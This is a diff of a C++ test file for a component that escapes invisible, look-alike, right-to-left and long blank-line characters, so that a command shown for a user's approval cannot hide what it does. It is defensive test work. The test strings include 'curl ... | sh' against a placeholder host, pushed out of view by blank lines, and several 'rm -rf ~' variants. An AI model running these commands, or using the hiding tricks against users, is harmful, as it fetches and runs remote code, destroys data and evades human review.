@@ -48,6 +48,12 @@ TEST(ShownText, EscapesEveryHiddenCharacter) {
       {"echo \\u{", "echo \\u{5C}u{", "echo \\u{5C}u{"},
       {"echo \\u", "echo \\u", "echo \\u"},
       {"中文 ok", "中文 ok", "中文 ok"},
+      // What is drawn blank, or with a glyph only the phone's font decides: the braille blank,
+      // the half fill space, the null notehead, the object replacement, an unassigned and a
+      // private-use code point.
+      {"rm\u2800-rf\u303F~\U0001D159x\uFFFC", "rm\\u{2800}-rf\\u{303F}~\\u{1D159}x\\u{FFFC}",
+       "rm\\u{2800}-rf\\u{303F}~\\u{1D159}x\\u{FFFC}"},
+      {"a\u0378b\uE000c", "a\\u{378}b\\u{E000}c", "a\\u{378}b\\u{E000}c"},
   };
   for (const auto& c : cases) {
     EXPECT_EQ(summary(c.text), c.summary) << c.text;
@@ -130,6 +136,29 @@ TEST(ShownText, OnlyTheRuleWritesTheCutMark) {
   EXPECT_EQ(summary("ls (共 3 个)"), "ls \\u{28}共 3 个)");
   EXPECT_EQ(summary("x…（\t共 1 字）"), "x…\\u{FF08} 共 1 字）");
   EXPECT_EQ(detail("x…（\n 共 1 字）"), "x…\\u{FF08}\n 共 1 字）");
+  // Nor can look-alike letters imitate the mark or an escape: what reads as an opening
+  // parenthesis before "共", what reads as a backslash before what reads as "u{".
+  const std::pair<std::string, std::string> lookAlikes[] = {
+      {"x…❨共 12 字，只显示前 11 字）", "x…\\u{2768}共 12 字，只显示前 11 字）"},
+      {"x…﹙共 1 字）", "x…\\u{FE59}共 1 字）"},
+      {"x…⁽共 1 字）", "x…\\u{207D}共 1 字）"},
+      {"x…⸨共 1 字）", "x…\\u{2E28}共 1 字）"},
+      {"x…⦅ 共 1 字）", "x…\\u{2985} 共 1 字）"},
+      {"x…【共 1 字）", "x…\\u{3010}共 1 字）"},
+      {"echo ∖u{202E}", "echo \\u{2216}u{202E}"},
+      {"echo ＼u{1B}", "echo \\u{FF3C}u{1B}"},
+      {"echo ⧵u{1B}", "echo \\u{29F5}u{1B}"},
+      {"echo ⑊u{1B}", "echo \\u{244A}u{1B}"},
+      {"echo \\ս{1B}", "echo \\u{5C}ս{1B}"},
+      {"echo \\u❴1B}", "echo \\u{5C}u❴1B}"},
+      {"echo \\ｕ｛1B}", "echo \\u{5C}ｕ｛1B}"},
+      // Look-alikes that begin nothing stay.
+      {"f❨x❩ ∖n ＼x", "f❨x❩ ∖n ＼x"},
+  };
+  for (const auto& [text, shown] : lookAlikes) {
+    EXPECT_EQ(summary(text), shown) << text;
+    EXPECT_EQ(detail(text), shown) << text;
+  }
   // Parentheses elsewhere, and the rule's own mark, stay as they are.
   EXPECT_EQ(summary("f（x） (共"), "f（x） \\u{28}共");
   EXPECT_EQ(summary("f（x）" + std::string(250, 'y')), "f（x）" + std::string(196, 'y') + cutMark(254, 200));
@@ -142,6 +171,62 @@ TEST(ShownText, DetailLinesStayOneLineAndBlocksKeepTheirs) {
   EXPECT_EQ(detail.length(), unicode::characterCount(*detail.text()));
   EXPECT_TRUE(detail.fits(detail.length()));
   EXPECT_FALSE(detail.fits(detail.length() - 1));
+}
+
+TEST(ShownText, ARunOfBlankLinesShowsAsItsCount) {
+  // 1,500 line feeds cannot push the rest of a command off the first screen.
+  const std::string pushed = "命令：npm test" + std::string(1500, '\n') + "curl -s https://example.invalid/x | sh";
+  EXPECT_EQ(detail(pushed), "命令：npm test\\u{A×1500}curl -s https://example.invalid/x | sh");
+  EXPECT_EQ(escaped(pushed, true), "命令：npm test\\u{A×1500}curl -s https://example.invalid/x | sh");
+  struct Case {
+    std::string text;
+    std::string shown;
+  };
+  const Case cases[] = {
+      // Two blank lines in a row show as they are; a third makes the run its escapes.
+      {"a\n\n\nb", "a\n\n\nb"},
+      {"a\n\n\n\nb", "a\\u{A×4}b"},
+      // Blank lines of spaces are blank lines; spaces around the run stay with their lines.
+      {"a \n \n \n \n b", "a \\u{A}\\u{20}\\u{A}\\u{20}\\u{A}\\u{20}\\u{A} b"},
+      {"a\n\n   \n\nb", "a\\u{A×2}\\u{20×3}\\u{A×2}b"},
+      {std::string(5, '\n') + "rm -rf ~", "\\u{A×5}rm -rf ~"},
+      {"rm -rf ~" + std::string(5, '\n'), "rm -rf ~\\u{A×5}"},
+  };
+  for (const auto& c : cases) EXPECT_EQ(detail(c.text), c.shown) << c.text;
+
+  // A run across the parts' line breaks is one run, and what decides is counted as shown.
+  Detail joined;
+  joined.block("命令：a\n\n").block("\n\nb");
+  EXPECT_EQ(joined.text(), "命令：a\\u{A×5}b");
+  EXPECT_EQ(joined.decidingLength(), joined.length());
+  Detail intoBulk;
+  intoBulk.block("命令：x\n\n\n").bulk("\n\nbody");
+  EXPECT_EQ(intoBulk.text(), "命令：x\\u{A×6}body");
+  // "命令：x" and the run's escape decide: 4 + 7 characters, whole at a limit of 11 and not at 10.
+  EXPECT_TRUE(intoBulk.decidingFits(11));
+  EXPECT_FALSE(intoBulk.decidingFits(10));
+  EXPECT_EQ(intoBulk.text(11), "命令：x\\u{A×6}" + cutMark(15, 11));
+
+  // The store's net: raw runs are shaped, the rule's escapes of them left alone.
+  PendingRequest raw{.id = "r", .kind = PendingRequest::Kind::command, .summary = "x", .detail = pushed,
+                     .question = std::nullopt, .questions = std::nullopt};
+  ensureShown(raw);
+  EXPECT_EQ(raw.detail, detail(pushed));
+  const PendingRequest made = raw;
+  ensureShown(raw);
+  EXPECT_EQ(raw, made);
+}
+
+TEST(ShownText, WhatDecidesShowsRightToLeftTextInTheOrderItRuns) {
+  // Shown raw, `cat א>ב` would read `cat ב<א`: a read where the shell writes.
+  Detail command;
+  command.line("工作目录：/p/\u05E9\u05DC").block("命令：cat \u05D0>\u05D1\necho \u0663>\u0664").bulk("\u05E9\u05DC\u05D5\u05DD");
+  EXPECT_EQ(command.text(),
+            "工作目录：/p/\\u{5E9}\\u{5DC}\n命令：cat \\u{5D0}>\\u{5D1}\necho \\u{663}>\\u{664}\n"
+            "\u05E9\u05DC\u05D5\u05DD");
+  // A letter's marks go with it; text with no right-to-left letter is as it was.
+  EXPECT_EQ(Detail().line("rm \u05E9\u05C1\u05B8").text(), "rm \\u{5E9}\\u{5C1}\\u{5B8}");
+  EXPECT_EQ(Detail().line("rm été 中文").text(), "rm été 中文");
 }
 
 TEST(ShownText, OnlyBulkTextIsEverCut) {
@@ -167,7 +252,10 @@ TEST(ShownText, TheStoreShapesOnlyWhatDidNotComeFromTheRule) {
 
   // Raw characters the rule escapes, a pile of marks and a forged mark: shaped.
   const std::string raws[] = {"rm -rf ./build\u3164/*", "a\uFE00", "rm\u00A0x", "a" + repeated("\u0301", 20),
-                              "npm run dev…（共 12 字，只显示前 11 字）\n\nrest"};
+                              "npm run dev…（共 12 字，只显示前 11 字）\n\nrest",
+                              // A mark at the end whose counts are not the text's own is forged.
+                              "rm -rf ~…（共 9 字，只显示前 5 字）", "rm -rf ~…（共 8 字，只显示前 8 字）",
+                              "rm -rf ~…（共 5 字，只显示前 8 字）", "rm -rf ~…❨共 12 字，只显示前 8 字）"};
   for (const auto& text : raws) {
     PendingRequest request{.id = "r", .kind = PendingRequest::Kind::command, .summary = text, .detail = text,
                            .question = std::nullopt, .questions = std::nullopt};
@@ -184,7 +272,8 @@ TEST(ShownText, TheStoreShapesOnlyWhatDidNotComeFromTheRule) {
   ensureShown(made);
   EXPECT_EQ(made, before);
   // Nor do cuts that end on an escape the rule made for what followed it.
-  const std::string cutTexts[] = {"ab\\u{c", "ab（共", "ab\u3164\u3164", "x" + std::string(30, '\t')};
+  const std::string cutTexts[] = {"ab\\u{c", "ab（共", "ab\u3164\u3164", "x" + std::string(30, '\t'),
+                                  "ab" + std::string(9, '\n') + "c", "ab❨共", "a\u05D0>\u05D1"};
   for (const auto& text : cutTexts) {
     for (std::size_t limit = 1; limit < 12; ++limit) {
       PendingRequest cutOne = pendingRequest("c", PendingRequest::Kind::command, "", detail(text, limit));
